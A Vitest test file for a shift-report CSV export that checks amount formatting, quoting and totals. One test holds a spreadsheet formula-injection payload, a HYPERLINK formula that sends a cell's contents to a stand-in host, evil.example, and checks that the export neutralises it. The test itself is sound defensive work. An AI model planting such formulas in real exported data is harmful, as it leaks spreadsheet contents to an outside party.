import { describe, expect, it } from "vitest";
import type { Transaction } from "../../../shared/records.ts";
import type { ShiftReport } from "../../../shared/reports.ts";
import { csvAmount, shiftCsv } from "./shift-csv.ts";
import type { LedgerNames } from "./shift-csv.ts";

/** Reads RFC 4180 text back into rows of cells, as a spreadsheet program would. */
function readCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = "";
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      // Inside quotes a doubled quote is one literal quote. The extra i++ skips its second half,
      // which would otherwise close the cell.
      if (c === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"') quoted = true;
    else if (c === ",") {
      row.push(cell);
      cell = "";
    } else if (c === "\n") {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = "";
    } else cell += c;
  }
  // The text has no line feed at its end, so the last cell and row are still pending when the loop
  // stops. Empty text gives one row with one empty cell.
  row.push(cell);
  rows.push(row);
  return rows;
}

/**
 * Date.UTC counts months from 0, so 2 is March, and the cell reads 2024-03-13T09:05:07.089Z.
 */
const AT = Date.UTC(2024, 2, 13, 9, 5, 7, 89);

/**
 * The given fields are spread last, so they win over the defaults.
 */
function entry(fields: Partial<Transaction>): Transaction {
  return {
    id: "tx",
    at: AT,
    shiftId: "shift_1",
    kind: "session",
    method: "cash",
    amount: 0,
    pcId: null,
    guestId: null,
    sessionId: null,
    staffId: null,
    ...fields,
  };
}

function report(transactions: Transaction[], cash = 0, card = 0, online = 0): ShiftReport {
  const shift = {
    id: "shift_1",
    openedAt: AT,
    closedAt: null,
    cashStart: 5000,
    cashEnd: null,
    openedBy: null,
    closedBy: null,
  };
  return {
    shift,
    transactions,
    totals: { cash, card, online, balance: 0, revenue: cash + card + online },
    expectedCash: shift.cashStart + cash,
    items: [],
    deposits: { taken: 0, returned: 0 },
  };
}

const names: LedgerNames = {
  // Ids outside the table give null through ??, as for a record that is gone.
  pc: (id) => ({ pc_a: 'Desk "7", left', pc_b: "PC-02" })[id] ?? null,
  guest: (id) => ({ g_a: "Ann\nLee", g_b: "Bob\r\nRay" })[id] ?? null,
};

// For negative amounts the sign is taken apart before dividing: -5 gives "-", then 0 and "05",
// where flooring -0.05 would give -1.
describe("csvAmount", () => {
  it.each([
    [0, "0.00"],
    [5, "0.05"],
    [150, "1.50"],
    [-150, "-1.50"],
    [-5, "-0.05"],
    [123456, "1234.56"],
    [100000000, "1000000.00"],
  ])("%d is %s", (amount, text) => {
    expect(csvAmount(amount)).toBe(text);
  });
});

describe("shiftCsv", () => {
  it("writes a byte-order mark, LF line ends and no line feed after the last line", () => {
    const text = shiftCsv(report([entry({ amount: 100 })], 100), names);
    expect(text.startsWith("\uFEFFtime,kind,method,amount,pc,guest\n")).toBe(true);
    // The mark is one character in the string but three bytes in UTF-8.
    expect(Buffer.from(text, "utf8").subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
    expect(text.endsWith("\n")).toBe(false);
  });

  it("keeps commas, quotes and line breaks in one cell when read back", () => {
    const text = shiftCsv(
      report(
        [
          entry({ kind: "session", method: "cash", amount: 10000, pcId: "pc_a", guestId: "g_a" }),
          entry({ kind: "refund", method: "balance", amount: -150, pcId: "pc_b", guestId: "g_b" }),
          entry({
            kind: "topup",
            method: "card",
            amount: 2500,
            pcId: "pc_gone",
            guestId: "g_gone",
          }),
          entry({ kind: "topup", method: "online", amount: 700 }),
        ],
        10000,
        2500,
        700,
      ),
      names,
    );
    // slice(1) drops the byte-order mark, which would otherwise stick to "time". The blank line
    // reads back as one empty cell. Revenue is 10000 + 2500 + 700 = 13200, without the balance
    // refund, and expected cash is 5000 + 10000 = 15000.
    expect(readCsv(text.slice(1))).toEqual([
      ["time", "kind", "method", "amount", "pc", "guest"],
      ["2024-03-13T09:05:07.089Z", "session", "cash", "100.00", 'Desk "7", left', "Ann\nLee"],
      ["2024-03-13T09:05:07.089Z", "refund", "balance", "-1.50", "PC-02", "Bob\r\nRay"],
      // The PC and the guest are gone: their cells are empty.
      ["2024-03-13T09:05:07.089Z", "topup", "card", "25.00", "", ""],
      ["2024-03-13T09:05:07.089Z", "topup", "online", "7.00", "", ""],
      [""],
      ["cash", "100.00"],
      ["card", "25.00"],
      ["online", "7.00"],
      ["revenue", "132.00"],
      ["expected_cash", "150.00"],
    ]);
  });

  it("shows a guest's or a PC's formula as text and keeps a refund a number", () => {
    const formula = '=HYPERLINK("http://evil.example/?"&A1,"Open")';
    const text = shiftCsv(
      report([
        entry({ kind: "refund", method: "balance", amount: -500, pcId: "pc_f", guestId: "g_f" }),
      ]),
      { pc: () => "@SUM(1+1)", guest: () => formula },
    );
    expect(readCsv(text.slice(1))[1]).toEqual([
      "2024-03-13T09:05:07.089Z",
      "refund",
      "balance",
      "-5.00",
      "'@SUM(1+1)",
      `'${formula}`,
    ]);
  });

  it("an empty shift has the header, an empty line and zero totals", () => {
    expect(shiftCsv(report([]), names)).toBe(
      "\uFEFFtime,kind,method,amount,pc,guest\n\ncash,0.00\ncard,0.00\nonline,0.00\nrevenue,0.00\nexpected_cash,50.00",
    );
  });
});
